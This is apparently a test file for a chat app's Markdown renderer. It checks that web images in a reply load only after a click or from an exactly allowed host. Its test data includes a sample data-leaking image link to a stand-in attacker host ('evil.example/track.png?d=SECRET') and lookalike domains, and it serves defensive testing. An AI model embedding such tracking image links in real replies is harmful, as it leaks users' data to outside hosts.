// Web images of a reply send nothing until the person asks: a placeholder names the host, its
// button has the host fetch the image, and an allowed host loads at once.
import { act, fireEvent, screen, waitFor } from '@testing-library/react';
import { describe, expect, it, vi } from 'vitest';
import { renderWithActions } from '../../test/render';
import type { RemoteImageSource } from '../platform/platform-actions';
import { Markdown } from './markdown';
import { remoteImageHost } from './remote-image';

function source(
  allowed: string[] = [],
  load = vi.fn(async (url: string) => `data:image/png;base64,${btoa(url)}`),
) {
  const listeners = new Set<() => void>();
  let hosts: readonly string[] = allowed;
  const remote: RemoteImageSource = {
    load,
    allowedHosts: () => hosts,
    allowHost: (host) => {
      hosts = [...hosts, host];
      for (const l of listeners) l();
    },
    subscribe: (l) => {
      listeners.add(l);
      return () => listeners.delete(l);
    },
  };
  return { remote, load };
}

const webSources = (root: ParentNode) =>
  [...root.querySelectorAll('img')]
    .map((img) => img.getAttribute('src') ?? '')
    .filter((src) => !src.startsWith('data:'));

const REPLY =
  '![track](http://evil.example/track.png?d=SECRET) ![](//cdn.example/x.png) [![logo](https://evil.example/logo.png)](https://evil.example/)';

describe('web images in a reply', () => {
  it('loads none of them by itself and names each host', () => {
    const { remote, load } = source();
    const { container } = renderWithActions(<Markdown>{REPLY}</Markdown>, { remoteImage: remote });
    expect(webSources(container)).toEqual([]);
    expect(load).not.toHaveBeenCalled();
    expect(
      [...container.querySelectorAll('[data-remote-image]')].map((el) =>
        el.getAttribute('data-remote-image'),
      ),
    ).toEqual(['evil.example', 'cdn.example', 'evil.example']);
    expect(screen.getAllByText('Image from evil.example')).toHaveLength(2);
    // The full address is there to read before anything is sent.
    expect(container.querySelector('[data-remote-image="evil.example"]')?.getAttribute('title')).toBe(
      'http://evil.example/track.png?d=SECRET',
    );
  });

  it('fetches one image through the host on a click, without following an enclosing link', async () => {
    const { remote, load } = source();
    const onUrlClick = vi.fn();
    const { container } = renderWithActions(<Markdown onUrlClick={onUrlClick}>{REPLY}</Markdown>, {
      remoteImage: remote,
    });
    const logo = container.querySelectorAll('[data-remote-image="evil.example"]')[1]!;
    fireEvent.click(logo.querySelector('button')!);
    await waitFor(() => expect(container.querySelector('img[alt="logo"]')).not.toBeNull());
    expect(load).toHaveBeenCalledExactlyOnceWith('https://evil.example/logo.png');
    expect(container.querySelector('img[alt="logo"]')?.getAttribute('src')).toMatch(/^data:image\/png/);
    expect(onUrlClick).not.toHaveBeenCalled();
    expect(webSources(container)).toEqual([]);
    expect(container.querySelector('img[alt="track"]')).toBeNull();
  });

  it('loads at once from an allowed host, and "always" allows every image of that host', async () => {
    const { remote, load } = source(['cdn.example']);
    const { container } = renderWithActions(<Markdown>{REPLY}</Markdown>, { remoteImage: remote });
    await waitFor(() => expect(load).toHaveBeenCalledWith('//cdn.example/x.png'));
    expect(load).toHaveBeenCalledTimes(1);
    fireEvent.click(screen.getAllByRole('button', { name: 'Always load from this site' })[0]!);
    await waitFor(() => expect(load).toHaveBeenCalledTimes(3));
    expect(remote.allowedHosts()).toEqual(['cdn.example', 'evil.example']);
    await waitFor(() => expect(container.querySelectorAll('[data-remote-image]')).toHaveLength(0));
  });

  it('loads at once only from the very host allowed, not from a name under it or one that ends like it', async () => {
    const { remote, load } = source(['example.com']);
    const reply = [
      '![a](https://example.com/a.png)',
      '![b](https://cdn.example.com/b.png)',
      '![c](https://evilexample.com/c.png)',
      '![d](https://EXAMPLE.com:8443/d.png)',
      '![e](https://example.com.evil.test/e.png)',
    ].join(' ');
    const { container } = renderWithActions(<Markdown>{reply}</Markdown>, { remoteImage: remote });
    await waitFor(() => expect(load).toHaveBeenCalledTimes(2));
    await act(async () => {});
    expect(load.mock.calls.map(([url]) => url)).toEqual([
      'https://example.com/a.png',
      'https://EXAMPLE.com:8443/d.png',
    ]);
    expect(
      [...container.querySelectorAll('[data-remote-image]')].map((el) =>
        el.getAttribute('data-remote-image'),
      ),
    ).toEqual(['cdn.example.com', 'evilexample.com', 'example.com.evil.test']);
  });

  it('says when the host could not fetch it, and tries again on the next click', async () => {
    const load = vi.fn(async () => 'data:image/png;base64,AAAA');
    load.mockRejectedValueOnce(new Error('evil.example is not on the public internet (127.0.0.1)'));
    const { remote } = source([], load);
    const { container } = renderWithActions(<Markdown>{'![a](http://evil.example/a.png)'}</Markdown>, {
      remoteImage: remote,
    });
    fireEvent.click(screen.getByRole('button', { name: 'Load' }));
    await screen.findByText('Could not load the image from evil.example');
    expect(container.querySelector('[data-remote-image]')?.getAttribute('title')).toContain(
      'not on the public internet',
    );
    fireEvent.click(screen.getByRole('button', { name: 'Load' }));
    await waitFor(() => expect(container.querySelector('img[alt="a"]')).not.toBeNull());
  });

  it('shows only the placeholder where the host cannot fetch images', async () => {
    const { container } = renderWithActions(<Markdown>{'![a](https://x.io/a.png)'}</Markdown>);
    await act(async () => {});
    expect(container.querySelector('img')).toBeNull();
    expect(screen.queryByRole('button')).toBeNull();
    expect(container.textContent).toContain('Image from x.io');
  });
});

describe('remoteImageHost', () => {
  it.each([
    ['http://evil.example/x.png', 'evil.example'],
    ['HTTPS://Evil.Example:8443/x.png', 'evil.example'],
    ['//cdn.example/x.png', 'cdn.example'],
    ['  https://x.io/a.png', 'x.io'],
    ['data:image/png;base64,AAAA', null],
    ['img/a.png', null],
    ['/abs/a.png', null],
    ['file:///tmp/a.png', null],
    ['http://', null],
  ])('%s -> %s', (src, host) => {
    expect(remoteImageHost(src)).toBe(host);
  });
});
